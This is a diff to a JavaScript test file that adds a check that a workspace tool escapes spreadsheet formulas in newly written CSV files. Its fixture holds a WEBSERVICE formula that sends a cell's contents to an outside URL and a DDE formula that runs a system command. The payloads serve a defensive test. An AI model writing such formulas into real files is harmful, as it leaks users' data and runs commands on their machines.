@@ -365,6 +365,17 @@ test('a new table in Chinese opens in Excel, unless programs run here', async ()
   expect([space.read('latin.csv'), space.read('b.csv')]).toEqual(['day,sum', content])
 })
 
+test('a formula in a new table that would take cells to a stranger is text there', async () => {
+  const space = new Workspace()
+  const cells = (before = '') =>
+    `-5,"${before}=WEBSERVICE(""http://a.org/""&A1)",=SUM(A1:A1)\n${before}=cmd|'/c calc'!A0,+49 170\n`
+  const made = await space.run('write_file', { path: 'a.csv', content: cells() })
+  expect([space.read('a.csv'), made.text]).toEqual([cells("'"), expect.stringContaining('as text')])
+  space.context.commands = true
+  await space.run('write_file', { path: 'b.csv', content: cells() })
+  expect(space.read('b.csv')).toBe(cells())
+})
+
 test('files and folders become an archive, and a calendar has the line ends that it needs', async () => {
   const space = new Workspace({
     '照片/a.jpg': 'beach',
